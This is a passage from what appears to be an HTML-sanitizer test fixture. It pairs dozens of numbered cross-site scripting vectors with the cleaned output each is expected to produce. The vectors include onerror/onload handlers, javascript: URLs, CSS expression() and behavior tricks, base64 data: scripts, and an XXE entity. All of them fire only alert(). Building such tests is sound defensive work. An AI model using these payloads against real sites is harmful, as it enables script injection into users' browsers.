      '<div id="33"><a style="pointer-events:none;position:absolute;"></a><a style="position:absolute;">XXX</a><a>XXX</a>//["\'`--&gt;]]&gt;]</div>',
  },
  {
    payload:
      '<div id="34">1<vmlframe xmlns=urn:schemas-microsoft-com:vml style=behavior:url(#default#vml);position:absolute;width:100%;height:100% src=test.vml#xss></vmlframe>//["\'`-->]]>]</div>',
    expected: '<div id="34">1//["\'`--&gt;]]&gt;]</div>',
  },
  {
    payload:
      '<div id="35">1<a href=#><line xmlns=urn:schemas-microsoft-com:vml style=behavior:url(#default#vml);position:absolute href=javascript:alert(35) strokecolor=white strokeweight=1000px from=0 to=1000 /></a>//["\'`-->]]>]</div>',
    expected: '<div id="35">1<a href="#"></a>//["\'`--&gt;]]&gt;]</div>',
  },
  {
    payload:
      '<div id="36"><a style="behavior:url(#default#AnchorClick);" folder="javascript:alert(36)">XXX</a>//["\'`-->]]>]</div>',
    expected: '<div id="36"><a style="behavior:url(#default#AnchorClick);">XXX</a>//["\'`--&gt;]]&gt;]</div>',
  },
  {
    payload: '<div id="37"><!--<img src="--><img src=x onerror=alert(37)//">//["\'`-->]]>]</div>',
    expected: '<div id="37"><img src="x">//["\'`--&gt;]]&gt;]</div>',
  },
  {
    payload:
      '<div id="38"><comment><img src="</comment><img src=x onerror=alert(38)//">//["\'`-->]]>]</div><div id="39"><!-- up to Opera 11.52, FF 3.6.28 -->',
    expected: [
      '<div id="38"><img src="</comment><img src=x onerror=alert(38)//">//["\'`--&gt;]]&gt;]</div><div id="39"></div>',
      '<div id="38"><img src="&lt;/comment&gt;&lt;img src=x onerror=alert(38)//">//["\'`--&gt;]]&gt;]</div><div id="39"></div>',
    ],
  },
  {
    payload: '<![><img src="]><img src=x onerror=alert(39)//">',
    expected: [
      '<img>',
      '<img src="]><img src=x onerror=alert(39)//">',
      '<img src="]&gt;&lt;img src=x onerror=alert(39)//">',
    ],
  },
  {
    payload:
      '<!-- IE9+, FF4+, Opera 11.60+, Safari 4.0.4+, GC7+  -->\n<svg><![CDATA[><image xlink:href="]]><img src=x onerror=alert(2)//"></svg>//["\'`-->]]>]</div>',
    expected: '<svg>&gt;&lt;image xlink:href="</svg><img src="x">//["\'`--&gt;]]&gt;]',
  },
  {
    payload: '<div id="40"><style><img src="</style><img src=x onerror=alert(40)//">//["\'`-->]]>]</div>',
    expected: '<div id="40"><img src="x">//["\'`--&gt;]]&gt;]</div>',
  },
  {
    payload: '<div id="41"><li style=list-style:url() onerror=alert(41)></li>',
    expected: '<div id="41"><li style="list-style:url()"></li></div>',
  },
  {
    payload:
      '<div style=content:url(data:image/svg+xml,%3Csvg/%3E);visibility:hidden onload=alert(41)></div>//["\'`-->]]>]</div>',
    expected:
      '<div style="content:url(data:image/svg+xml,%3Csvg/%3E);visibility:hidden"></div>//["\'`--&gt;]]&gt;]',
  },
  {
    payload:
      '<div id="42"><head><base href="javascript://"/></head><body><a href="/. /,alert(42)//#">XXX</a></body>//["\'`-->]]>]</div>',
    expected: '<div id="42"><a href="/. /,alert(42)//#">XXX</a>//["\'`--&gt;]]&gt;]</div>',
  },
  {
    payload: '<div id="43"><?xml version="1.0" standalone="no"?>',
    expected: '<div id="43"></div>',
  },
  {
    payload:
      '<html xmlns="http://www.w3.org/1999/xhtml">\n<head>\n<style type="text/css">\n@font-face {font-family: y; src: url("font.svg#x") format("svg");} body {font: 100px "y";}\n</style>\n</head>\n<body>Hello</body>\n</html>//["\'`-->]]>]</div>',
    expected: 'Hello\n//["\'`--&gt;]]&gt;]',
  },
  {
    payload: '<div id="44"><style>*[{}@import\'test.css?]{color: green;}</style>X//["\'`-->]]>]</div>',
    expected: '<div id="44"><style>*[{}@import\'test.css?]{color: green;}</style>X//["\'`--&gt;]]&gt;]</div>',
  },
  {
    payload: '<div id="45"><div style="font-family:\'foo[a];color:red;\';">XXX</div>//["\'`-->]]>]</div>',
    expected:
      '<div id="45"><div style="font-family:\'foo[a];color:red;\';">XXX</div>//["\'`--&gt;]]&gt;]</div>',
  },
  {
    payload: '<div id="46"><div style="font-family:foo}color=red;">XXX</div>//["\'`-->]]>]</div>',
    expected: '<div id="46"><div style="font-family:foo}color=red;">XXX</div>//["\'`--&gt;]]&gt;]</div>',
  },
  {
    payload:
      '<div id="47"><svg xmlns="http://www.w3.org/2000/svg"><script>alert(47)</script></svg>//["\'`-->]]>]</div>',
    expected: '<div id="47"><svg xmlns="http://www.w3.org/2000/svg"></svg>//["\'`--&gt;]]&gt;]</div>',
  },
  {
    payload:
      '<div id="48"><SCRIPT FOR=document EVENT=onreadystatechange>alert(48)</SCRIPT>//["\'`-->]]>]</div>',
    expected: '<div id="48">//["\'`--&gt;]]&gt;]</div>',
  },
  {
    payload:
      '<div id="49"><OBJECT CLASSID="clsid:333C7BC4-460F-11D0-BC04-0080C7055A83"><PARAM NAME="DataURL" VALUE="javascript:alert(49)"></OBJECT>//["\'`-->]]>]</div>',
    expected: '<div id="49">//["\'`--&gt;]]&gt;]</div>',
  },
  {
    payload:
      '<div id="50"><object data="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg=="></object>//["\'`-->]]>]</div>',
    expected: '<div id="50">//["\'`--&gt;]]&gt;]</div>',
  },
  {
    payload:
      '<div id="51"><embed src="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg=="></embed>//["\'`-->]]>]</div>',
    expected: '<div id="51">//["\'`--&gt;]]&gt;]</div>',
  },
  {
    payload:
      '<div id="52"><x style="behavior:url(test.sct)">//["\'`-->]]>]</div><div id="53"><xml id="xss" src="test.htc"></xml>',
    expected: '<div id="52">//["\'`--&gt;]]&gt;]</div><div id="53"></div>',
  },
  {
    payload: '<label dataformatas="html" datasrc="#xss" datafld="payload"></label>//["\'`-->]]>]</div>',
    expected: '<label></label>//["\'`--&gt;]]&gt;]',
  },
  {
    payload:
      "<div id=\"54\"><script>[{'a':Object.prototype.__defineSetter__('b',function(){alert(arguments[0])}),'b':['secret']}]</script>//[\"'`-->]]>]</div>",
    expected: '<div id="54">//["\'`--&gt;]]&gt;]</div>',
  },
  {
    payload: '<div id="55"><video><source onerror="alert(55)">//["\'`-->]]>]</div>',
    expected: '<div id="55"><video><source>//["\'`--&gt;]]&gt;]</video></div>',
  },
  {
    payload: '<div id="56"><video onerror="alert(56)"><source></source></video>//["\'`-->]]>]</div>',
    expected: '<div id="56"><video><source></video>//["\'`--&gt;]]&gt;]</div>',
  },
  {
    payload: '<div id="57"><b <script>alert(57)//</script>0</script></b>//["\'`-->]]>]</div>',
    expected: '<div id="57"><b>alert(57)//0</b>//["\'`--&gt;]]&gt;]</div>',
  },
  {
    payload: '<div id="58"><b><script<b></b><alert(58)</script </b></b>//["\'`-->]]>]</div>',
    expected: '<div id="58"><b></b>//["\'`--&gt;]]&gt;]</div>',
  },
  {
    payload:
      '<div id="59"><div id="div1"><input value="``onmouseover=alert(59)"></div> <div id="div2"></div><script>document.getElementById("div2").innerHTML = document.getElementById("div1").innerHTML;</script>//["\'`-->]]>]</div>',
    expected:
      '<div id="59"><div id="div1"><input value="``onmouseover=alert(59)"></div> <div id="div2"></div>//["\'`--&gt;]]&gt;]</div>',
  },
  {
    payload: '<div id="60"><div style="[a]color[b]:[c]red">XXX</div>//["\'`-->]]>]</div>',
    expected: '<div id="60"><div style="[a]color[b]:[c]red">XXX</div>//["\'`--&gt;]]&gt;]</div>',
  },
  {
    payload:
      "<div id=\"62\"><!-- IE 6-8 -->\n<x '=\"foo\"><x foo='><img src=x onerror=alert(62)//'>\n<!-- IE 6-9 -->\n<! '=\"foo\"><x foo='><img src=x onerror=alert(2)//'>\n<? '=\"foo\"><x foo='><img src=x onerror=alert(3)//'>//[\"'`-->]]>]</div>",
    expected: '<div id="62">\n\n\n\n//["\'`--&gt;]]&gt;]</div>',
  },
  {
    payload:
      '<div id="63"><embed src="javascript:alert(63)"></embed> // O10.10\u2193, OM10.0\u2193, GC6\u2193, FF\n<img src="javascript:alert(2)">\n<image src="javascript:alert(2)"> // IE6, O10.10\u2193, OM10.0\u2193\n<script src="javascript:alert(3)"></script> // IE6, O11.01\u2193, OM10.1\u2193//["\'`-->]]>]</div>',
    expected:
      '<div id="63"> // O10.10\u2193, OM10.0\u2193, GC6\u2193, FF\n<img>\n<img> // IE6, O10.10\u2193, OM10.0\u2193\n // IE6, O11.01\u2193, OM10.1\u2193//["\'`--&gt;]]&gt;]</div>',
  },
  {
    payload:
      '<div id="64"><!DOCTYPE x[<!ENTITY x SYSTEM "http://html5sec.org/test.xxe">]><y>&x;</y>//["\'`-->]]>]</div>',
    expected: '<div id="64">]&gt;&amp;x;//["\'`--&gt;]]&gt;]</div>',
  },
  {
    payload:
      '<div id="65"><svg onload="javascript:alert(65)" xmlns="http://www.w3.org/2000/svg"></svg>//["\'`-->]]>]</div><div id="66"><?xml version="1.0"?>',
    expected:
      '<div id="65"><svg xmlns="http://www.w3.org/2000/svg"></svg>//["\'`--&gt;]]&gt;]</div><div id="66"></div>',
  },
  {
    payload:
      '<?xml-stylesheet type="text/xsl" href="data:,%3Cxsl:transform version=\'1.0\' xmlns:xsl=\'http://www.w3.org/1999/XSL/Transform\' id=\'xss\'%3E%3Cxsl:output method=\'html\'/%3E%3Cxsl:template match=\'/\'%3E%3Cscript%3Ealert(66)%3C/script%3E%3C/xsl:template%3E%3C/xsl:transform%3E"?>\n<root/>//["\'`-->]]>]</div>\n<div id="67"><!DOCTYPE x [\n    <!ATTLIST img xmlns CDATA "http://www.w3.org/1999/xhtml" src CDATA "xx"\n onerror CDATA "alert(67)"\n onload CDATA "alert(2)">\n]><img />//["\'`-->]]>]</div>',
    expected: '//["\'`--&gt;]]&gt;]\n<div id="67">\n]&gt;<img>//["\'`--&gt;]]&gt;]</div>',
  },
  {
    payload:
      '<div id="68"><doc xmlns:xlink="http://www.w3.org/1999/xlink" xmlns:html="http://www.w3.org/1999/xhtml">\n    <html:style /><x xlink:href="javascript:alert(68)" xlink:type="simple">XXX</x>\n</doc>//["\'`-->]]>]</div>',
    expected: '<div id="68">\n    XXX\n//["\'`--&gt;]]&gt;]</div>',
  },
  {
    payload:
      '<div id="69"><card xmlns="http://www.wapforum.org/2001/wml"><onevent type="ontimer"><go href="javascript:alert(69)"/></onevent><timer value="1"/></card>//["\'`-->]]>]</div>',
    expected: '<div id="69">//["\'`--&gt;]]&gt;]</div>',
  },
  {
    payload:
      '<div id="70"><div style=width:1px;filter:glow onfilterchange=alert(70)>x</div>//["\'`-->]]>]</div>',
    expected: '<div id="70"><div style="width:1px;filter:glow">x</div>//["\'`--&gt;]]&gt;]</div>',
  },
  {
    payload: '<div id="71"><// style=x:expression\u00028alert(71)\u00029>//["\'`-->]]>]</div>',
    expected: '<div id="71">//["\'`--&gt;]]&gt;]</div>',
  },
  {
    payload: '<div id="72"><form><button formaction="javascript:alert(72)">X</button>//["\'`-->]]>]</div>',
    expected: '<div id="72"><form><button>X</button>//["\'`--&gt;]]&gt;]</form></div>',
  },
  {
    payload: '<div id="73"><event-source src="event.php" onload="alert(73)">//["\'`-->]]>]</div>',
    expected: '<div id="73">//["\'`--&gt;]]&gt;]</div>',
  },
  {
    payload:
      '<div id="74"><a href="javascript:alert(74)"><event-source src="data:application/x-dom-event-stream,Event:click%0Adata:XXX%0A%0A" /></a>//["\'`-->]]>]</div>',
    expected: '<div id="74"><a></a>//["\'`--&gt;]]&gt;]</div>',
  },
  {
    payload: '<div id="75"><script<{alert(75)}/></script </>//["\'`-->]]>]</div>',
    expected: '<div id="75">//["\'`--&gt;]]&gt;]</div>',
  },
  {
    payload:
      '<div id="76"><?xml-stylesheet type="text/css"?><!DOCTYPE x SYSTEM "test.dtd"><x>&x;</x>//["\'`-->]]>]</div>',
    expected: '<div id="76">&amp;x;//["\'`--&gt;]]&gt;]</div>',
  },
  {
    payload:
      '<div id="77"><?xml-stylesheet type="text/css"?><root style="x:expression(alert(77))"/>//["\'`-->]]>]</div>',
    expected: '<div id="77">//["\'`--&gt;]]&gt;]</div>',
  },
  {
    payload:
      '<div id="78"><?xml-stylesheet type="text/xsl" href="#"?><img xmlns="x-schema:test.xdr"/>//["\'`-->]]>]</div>',
    expected: '<div id="78"><img xmlns="x-schema:test.xdr">//["\'`--&gt;]]&gt;]</div>',
  },
  {
    payload: '<div id="79"><object allowscriptaccess="always" data="x"></object>//["\'`-->]]>]</div>',
    expected: '<div id="79">//["\'`--&gt;]]&gt;]</div>',
  },
  {
    payload:
      '<div id="80"><style>*{x:\uFF45\uFF58\uFF50\uFF52\uFF45\uFF53\uFF53\uFF49\uFF4F\uFF4E(alert(80))}</style>//["\'`-->]]>]</div>',
    expected:
      '<div id="80"><style>*{x:\uFF45\uFF58\uFF50\uFF52\uFF45\uFF53\uFF53\uFF49\uFF4F\uFF4E(alert(80))}</style>//["\'`--&gt;]]&gt;]</div>',
  },
  {
    payload:
      '<div id="81"><x xmlns:xlink="http://www.w3.org/1999/xlink" xlink:actuate="onLoad" xlink:href="javascript:alert(81)" xlink:type="simple"/>//["\'`-->]]>]</div>',
    expected: '<div id="81">//["\'`--&gt;]]&gt;]</div>',
  },
  {
    payload:
      '<div id="82"><?xml-stylesheet type="text/css" href="data:,*%7bx:expression(write(2));%7d"?>//["\'`-->]]>]</div><div id="83"><x:template xmlns:x="http://www.wapforum.org/2001/wml"  x:ontimer="$(x:unesc)j$(y:escape)a$(z:noecs)v$(x)a$(y)s$(z)cript$x:alert(83)"><x:timer value="1"/></x:template>//["\'`-->]]>]</div>',
    expected: '<div id="82">//["\'`--&gt;]]&gt;]</div><div id="83">//["\'`--&gt;]]&gt;]</div>',
  },
  {
    payload:
      '<div id="84"><x xmlns:ev="http://www.w3.org/2001/xml-events" ev:event="load" ev:handler="javascript:alert(84)//#x"/>//["\'`-->]]>]</div>',
    expected: '<div id="84">//["\'`--&gt;]]&gt;]</div>',
  },
  {
    payload:
      '<div id="85"><x xmlns:ev="http://www.w3.org/2001/xml-events" ev:event="load" ev:handler="test.evt#x"/>//["\'`-->]]>]</div>',
    expected: '<div id="85">//["\'`--&gt;]]&gt;]</div>',
  },
  {
    payload:
      '<div id="86"><body oninput=alert(86)><input autofocus>//["\'`-->]]>]</div><div id="87"><svg xmlns="http://www.w3.org/2000/svg">\n<a xmlns:xlink="http://www.w3.org/1999/xlink" xlink:href="javascript:alert(87)"><rect width="1000" height="1000" fill="white"/></a>\n</svg>//["\'`-->]]>]</div>',
    expected:
      '<div id="86"><input>//["\'`--&gt;]]&gt;]</div><div id="87"><svg xmlns="http://www.w3.org/2000/svg">\n<a xmlns:xlink="http://www.w3.org/1999/xlink"><rect width="1000" height="1000" fill="white"></rect></a>\n</svg>//["\'`--&gt;]]&gt;]</div>',
  },
  {
    payload:
      '<div id="89"><svg xmlns="http://www.w3.org/2000/svg">\n<set attributeName="onmouseover" to="alert(89)"/>\n<animate attributeName="onunload" to="alert(89)"/>\n</svg>//["\'`-->]]>]</div>',
    expected: '<div id="89"><svg xmlns="http://www.w3.org/2000/svg">\n\n\n</svg>//["\'`--&gt;]]&gt;]</div>',
  },
  {
    payload:
      '<div id="90"><!-- Up to Opera 10.63 -->\n<div style=content:url(test2.svg)></div>\n\n<!-- Up to Opera 11.64 - see link below -->\n\n<!-- Up to Opera 12.x -->\n<div style="background:url(test5.svg)">PRESS ENTER</div>//["\'`-->]]>]</div>',
    expected:
      '<div id="90">\n<div style="content:url(test2.svg)"></div>\n\n\n\n\n<div style="background:url(test5.svg)">PRESS ENTER</div>//["\'`--&gt;]]&gt;]</div>',
  },
  {
    payload:
      '<div id="91">[A]\n<? foo="><script>alert(91)</script>">\n<! foo="><script>alert(91)</script>">\n</ foo="><script>alert(91)</script>">\n[B]\n<? foo="><x foo=\'?><script>alert(91)</script>\'>">\n[C]\n<! foo="[[[x]]"><x foo="]foo><script>alert(91)</script>">\n[D]\n<% foo><x foo="%><script>alert(91)</script>">//["\'`-->]]>]</div>',
    expected:
      '<div id="91">[A]\n"&gt;\n"&gt;\n"&gt;\n[B]\n"&gt;\n[C]\n\n[D]\n&lt;% foo&gt;//["\'`--&gt;]]&gt;]</div>',
  },
  {
    payload:
      '<div id="92"><div style="background:url(http://foo.f/f oo/;color:red/*/foo.jpg);">X</div>//["\'`-->]]>]</div>',
    expected:
      '<div id="92"><div style="background:url(http://foo.f/f oo/;color:red/*/foo.jpg);">X</div>//["\'`--&gt;]]&gt;]</div>',
  },
  {
    payload:
      '<div id="93"><div style="list-style:url(http://foo.f)\u0010url(javascript:alert(93));">X</div>//["\'`-->]]>]</div>',
    expected:
      '<div id="93"><div style="list-style:url(http://foo.f)\u0010url(javascript:alert(93));">X</div>//["\'`--&gt;]]&gt;]</div>',
  },
  {
    payload:
      '<div id="94"><svg xmlns="http://www.w3.org/2000/svg">\n<handler xmlns:ev="http://www.w3.org/2001/xml-events" ev:event="load">alert(94)</handler>\n</svg>//["\'`-->]]>]</div>',
    expected: [
      '<div id="94"><svg xmlns="http://www.w3.org/2000/svg">\n\n</svg>//["\'`--&gt;]]&gt;]</div>',
      '<div id="94"><svg xmlns="http://www.w3.org/2000/svg">\nalert(94)\n</svg>//["\'`--&gt;]]&gt;]</div>',
      '<div id="94"><svg xmlns="http://www.w3.org/2000/svg" xmlns="http://www.w3.org/2000/svg">\n\n</svg>//["\'`--&gt;]]&gt;]</div>',
    ],
  },
  {
    payload:
      '<div id="95"><svg xmlns="http://www.w3.org/2000/svg" xmlns:xlink="http://www.w3.org/1999/xlink">\n<feImage>\n<set attributeName="xlink:href" to="data:image/svg+xml;charset=utf-8;base64,\nPHN2ZyB4bWxucz0iaHR0cDovL3d3dy53My5vcmcvMjAwMC9zdmciPjxzY3JpcHQ%2BYWxlcnQoMSk8L3NjcmlwdD48L3N2Zz4NCg%3D%3D"/>\n</feImage>\n</svg>//["\'`-->]]>]</div>',
    expected: [
      '<div id="95"><svg xmlns="http://www.w3.org/2000/svg" xmlns:xlink="http://www.w3.org/1999/xlink">\n<feImage>\n\n</feImage>\n</svg>//["\'`--&gt;]]&gt;]</div>',
      '<div id="95"><svg xmlns="http://www.w3.org/2000/svg" xmlns:xlink="http://www.w3.org/1999/xlink" >\n\n<feImage>\n\n</feImage>\n\n</svg>//["\'`--&gt;]]&gt;]</div>',
      '<div id="95"><svg xmlns="http://www.w3.org/2000/svg" xmlns="http://www.w3.org/2000/svg" xmlns:xlink="http://www.w3.org/1999/xlink">\n<feImage>\n\n</feImage>\n</svg>//["\'`--&gt;]]&gt;]</div>',
    ],
  },
  {
    payload:
      '<div id="96"><iframe src=mhtml:http://html5sec.org/test.html!xss.html></iframe>\n<iframe src=mhtml:http://html5sec.org/test.gif!xss.html></iframe>//["\'`-->]]>]</div>',
    expected: '<div id="96">\n//["\'`--&gt;]]&gt;]</div>',
  },
  {
    payload:
      "<div id=\"97\"><!-- IE 5-9 -->\n<div id=d><x xmlns=\"><iframe onload=alert(97)\"></div>\n<script>d.innerHTML+='';</script>\n<!-- IE 10 in IE5-9 Standards mode -->\n<div id=d><x xmlns='\"><iframe onload=alert(2)//'></div>\n<script>d.innerHTML+='';</script>//[\"'`-->]]>]</div>",
    expected: '<div id="97">\n<div id="d"></div>\n\n\n<div id="d"></div>\n//["\'`--&gt;]]&gt;]</div>',
  },
  {
    payload:
      '<div id="98"><div id=d><div style="font-family:\'sans\u0017\u0002F\u0002A\u0012\u0002A\u0002F\u0003B color\u0003Ared\u0003B\'">X</div></div>\n<script>with(document.getElementById("d"))innerHTML=innerHTML</script>//["\'`-->]]>]</div>',
    expected: [
      '<div id="98"><div id="d"><div style="font-family:\'sans\u0017\u0002F\u0002A\u0012\u0002A\u0002F\u0003B color\u0003Ared\u0003B\'">X</div></div>\n//["\'`--&gt;]]&gt;]</div>',
      '<div id="98"><div id="d"><div style=\'font-family: "sans&#23;&#2;F&#2;A&#18;&#2;A&#2;F&#3;B color&#3;Ared&#3;B";\'>X</div></div>\n//["\'`--&gt;]]&gt;]</div>',
      '<div id="98"><div id="d"><div style="font-family:\'sans&#23;&#2;F&#2;A&#18;&#2;A&#2;F&#3;B color&#3;Ared&#3;B\'">X</div></div>\n//["\'`--&gt;]]&gt;]</div>',
    ],
  },
  {
    payload:
      '<div id="99">XXX<style>\n\n*{color:gre/**/en !/**/important} /* IE 6-9 Standards mode */\n\n<!--\n--><!--*{color:red}   /* all UA */\n\n*{background:url(xx //**/\red/*)} /* IE 6-7 Standards mode */\n\n</style>//["\'`-->]]>]</div>',
    expected: [
      '<div id="99">XXX<style>\n\n*{color:gre/**/en !/**/important} /* IE 6-9 Standards mode */\n\n<!--\n--><!--*{color:red}   /* all UA */\n\n*{background:url(xx //**/\ned/*)} /* IE 6-7 Standards mode */\n\n</style>//["\'`--&gt;]]&gt;]</div>',
      '<div id="99">XXX//["\'`--&gt;]]&gt;]</div>',
    ],
  },
  {
    payload: '<div id="102"><img src="x` `<script>alert(102)</script>"` `>//["\'`-->]]>]</div>',
    expected: [
      '<div id="102"><img src="x` `&lt;script&gt;alert(102)&lt;/script&gt;">//["\'`--&gt;]]&gt;]</div>',
      '<div id="102"><img src="x` `<script>alert(102)</script>">//["\'`--&gt;]]&gt;]</div>',
      '<div id="102"><img src="x%60%20%60%3Cscript%3Ealert%28102%29%3C/script%3E">//["\'`--&gt;]]&gt;]</div>',
      '<div id="102">//["\'`--&gt;]]&gt;]</div>',
      '<div id="102"><img>//["\'`--&gt;]]&gt;]</div>',
    ],
  },
  {
    payload:
      '<div id="103"><script>history.pushState(0,0,\'/i/am/somewhere_else\');</script>//["\'`-->]]>]</div><div id="104"><svg xmlns="http://www.w3.org/2000/svg" id="foo">\n<x xmlns="http://www.w3.org/2001/xml-events" event="load" observer="foo" handler="data:image/svg+xml,%3Csvg%20xmlns%3D%22http%3A%2F%2Fwww.w3.org%2F2000%2Fsvg%22%3E%0A%3Chandler%20xml%3Aid%3D%22bar%22%20type%3D%22application%2Fecmascript%22%3E alert(104) %3C%2Fhandler%3E%0A%3C%2Fsvg%3E%0A#bar"/>\n</svg>//["\'`-->]]>]</div>',
    expected: [
      '<div id="103">//["\'`--&gt;]]&gt;]</div><div id="104"><svg id="foo" xmlns="http://www.w3.org/2000/svg">\n\n</svg>//["\'`--&gt;]]&gt;]</div>',
      '<div id="103">//["\'`--&gt;]]&gt;]</div><div id="104"><svg xmlns="http://www.w3.org/2000/svg" id="foo" xmlns="http://www.w3.org/2000/svg">\n\n</svg>//["\'`--&gt;]]&gt;]</div>',
      '<div id="103">//["\'`--&gt;]]&gt;]</div><div id="104"><svg xmlns="http://www.w3.org/2000/svg" id="foo">\n\n</svg>//["\'`--&gt;]]&gt;]</div>',
      '<div id="103">//["\'`--&gt;]]&gt;]</div><div id="104">//["\'`--&gt;]]&gt;]</div>',
    ],
  },
  {
    payload:
      '<div id="105"><iframe src="data:image/svg-xml,%1F%8B%08%00%00%00%00%00%02%03%B3)N.%CA%2C(Q%A8%C8%CD%C9%2B%B6U%CA())%B0%D2%D7%2F%2F%2F%D7%2B7%D6%CB%2FJ%D77%B4%B4%B4%D4%AF%C8(%C9%CDQ%B2K%CCI-*%D10%D4%B4%D1%87%E8%B2%03"></iframe>//["\'`-->]]>]</div>',
    expected: ['<div id="105">//["\'`--&gt;]]&gt;]</div>'],
  },
  {
    payload: '<div id="106"><img src onerror /" \'"= alt=alert(106)//">//["\'`-->]]>]</div>',
    expected: [
      '<div id="106"><img src="">//["\'`--&gt;]]&gt;]</div>',
      '<div id="106"><img>//["\'`--&gt;]]&gt;]</div>',
    ],
  },
  {
    payload:
      '<div id="107"><title onpropertychange=alert(107)></title><title title=></title>//["\'`-->]]>]</div>',
    expected: [
      '<div id="107"><title></title><title title=""></title>//["\'`--&gt;]]&gt;]</div>',
      '<div id="107">//["\'`--&gt;]]&gt;]</div>',
    ],
  },
  {
    payload:
      '<div id="108"><!-- IE 5-8 standards mode -->\n<a href=http://foo.bar/#x=`y></a><img alt="`><img src=xx onerror=alert(108)></a>">\n<!-- IE 5-9 standards mode -->\n<!a foo=x=`y><img alt="`><img src=xx onerror=alert(2)//">\n<?a foo=x=`y><img alt="`><img src=xx onerror=alert(3)//">//["\'`-->]]>]</div>',
    expected: [
      '<div id="108">\n<a href="http://foo.bar/#x=`y"></a><img alt="`&gt;&lt;img src=xx onerror=alert(108)&gt;&lt;/a&gt;">\n\n<img alt="`&gt;&lt;img src=xx onerror=alert(2)//">\n<img alt="`&gt;&lt;img src=xx onerror=alert(3)//">//["\'`--&gt;]]&gt;]</div>',
      '<div id="108">\n<a href="http://foo.bar/#x=`y"></a><img alt="`><img src=xx onerror=alert(108)></a>">\n\n<img alt="`><img src=xx onerror=alert(2)//">\n<img alt="`><img src=xx onerror=alert(3)//">//["\'`--&gt;]]&gt;]</div>',
      '<div id="108">\n<a href="http://foo.bar/#x=%60y"></a><img alt="`&gt;&lt;img src=xx onerror=alert(108)&gt;&lt;/a&gt;">\n\n<img alt="`&gt;&lt;img src=xx onerror=alert(2)//">\n<img alt="`&gt;&lt;img src=xx onerror=alert(3)//">//["\'`--&gt;]]&gt;]</div>',
      '<div id="108">\n<a href="http://foo.bar/#x=`y"></a>\n\n<img alt="`><img src=xx onerror=alert(2)//">\n<img alt="`><img src=xx onerror=alert(3)//">//["\'`--&gt;]]&gt;]</div>',
      '<div id="108">\n<a href="http://foo.bar/#x=`y"></a>\n\n<img alt="`&gt;&lt;img src=xx onerror=alert(2)//">\n<img alt="`&gt;&lt;img src=xx onerror=alert(3)//">//["\'`--&gt;]]&gt;]</div>',
    ],
  },
  {
    payload:
      '<div id="109"><svg xmlns="http://www.w3.org/2000/svg">\n<a id="x"><rect fill="white" width="1000" height="1000"/></a>\n<rect  fill="white" style="clip-path:url(test3.svg#a);fill:url(#b);filter:url(#c);marker:url(#d);mask:url(#e);stroke:url(#f);"/>\n</svg>//["\'`-->]]>]</div>',
    expected: [
      '<div id="109"><svg xmlns="http://www.w3.org/2000/svg">\n<a id="x"><rect fill="white" width="1000" height="1000"></rect></a>\n<rect fill="white" style="clip-path:url(test3.svg#a);fill:url(#b);filter:url(#c);marker:url(#d);mask:url(#e);stroke:url(#f);"></rect>\n</svg>//["\'`--&gt;]]&gt;]</div>',
      '<div id="109"><svg xmlns="http://www.w3.org/2000/svg">\n<a id="x"><rect fill="white" width="1000" height="1000" /></a>\n<rect style="clip-path:url(test3.svg#a);fill:url(#b);filter:url(#c);marker:url(#d);mask:url(#e);stroke:url(#f);" fill="white" />\n</svg>//["\'`--&gt;]]&gt;]</div>',
      '<div id="109"><svg xmlns="http://www.w3.org/2000/svg">\n<a id="x"><rect fill="white" width="1000" height="1000" FILL="white" /></a>\n<rect style="clip-path:url(test3.svg#a);fill:url(#b);filter:url(#c);marker:url(#d);mask:url(#e);stroke:url(#f);" fill="white" FILL="white" />\n</svg>//["\'`--&gt;]]&gt;]</div>',
      '<div id="109"><svg xmlns="http://www.w3.org/2000/svg">\n<a id="x"><rect fill="white" width="1000" height="1000" /></a>\n<rect style="filter: url(&quot;#c&quot;); clip-path: url(&quot;test3.svg#a&quot;); fill: url(#b); marker-end: url(&quot;#d&quot;); marker-mid: url(&quot;#d&quot;); marker-start: url(&quot;#d&quot;); mask: url(&quot;#e&quot;); stroke: url(#f);" fill="white" />\n</svg>//["\'`--&gt;]]&gt;]</div>',
      '<div id="109"><svg xmlns="http://www.w3.org/2000/svg">\n<a id="x"><rect fill="white" width="1000" height="1000" /></a>\n<rect style="clip-path: url(&quot;test3.svg#a&quot;); fill: url(#b); marker-end: url(&quot;#d&quot;); marker-mid: url(&quot;#d&quot;); marker-start: url(&quot;#d&quot;); mask: url(&quot;#e&quot;); stroke: url(#f);" fill="white" />\n</svg>//["\'`--&gt;]]&gt;]</div>',
    ],
  },
  {
    payload:
      '<div id="110"><svg xmlns="http://www.w3.org/2000/svg">\n<path d="M0,0" style="marker-start:url(test4.svg#a)"/>\n</svg>//["\'`-->]]>]</div>',
    expected: [
      '<div id="110"><svg xmlns="http://www.w3.org/2000/svg">\n<path d="M0,0" style="marker-start:url(test4.svg#a)"></path>\n</svg>//["\'`--&gt;]]&gt;]</div>',
      '<div id="110"><svg xmlns="http://www.w3.org/2000/svg" xmlns="http://www.w3.org/2000/svg">\n<path d="M 0 0" style="marker-start: url(&quot;test4.svg#a&quot;);" />\n</svg>//["\'`--&gt;]]&gt;]</div>',
      '<div id="110"><svg xmlns="http://www.w3.org/2000/svg">\n<path d="M 0 0" style="marker-start:url(test4.svg#a)" />\n</svg>//["\'`--&gt;]]&gt;]</div>',
      '<div id="110"><svg xmlns="http://www.w3.org/2000/svg">\n<path d="M 0 0" style="marker-start: url(&quot;test4.svg#a&quot;);" />\n</svg>//["\'`--&gt;]]&gt;]</div>',
    ],
  },
  {
    payload:
      '<div id="111"><div style="background:url(/f#[a]oo/;color:red/*/foo.jpg);">X</div>//["\'`-->]]>]</div>',
    expected: [
      '<div id="111"><div style="background:url(/f#[a]oo/;color:red/*/foo.jpg);">X</div>//["\'`--&gt;]]&gt;]</div>',
      '<div id="111"><div style=\'background: url("/f#[a]oo/;color:red/*/foo.jpg");\'>X</div>//["\'`--&gt;]]&gt;]</div>',
    ],
  },
  {
    payload:
      '<div id="112"><div style="font-family:foo{bar;background:url(http://foo.f/oo};color:red/*/foo.jpg);">X</div>//["\'`-->]]>]</div><div id="113"><div id="x">XXX</div>\n<style>\n\n#x{font-family:foo[bar;color:green;}\n\n#y];color:red;{}\n\n</style>//["\'`-->]]>]</div>',
    expected: [
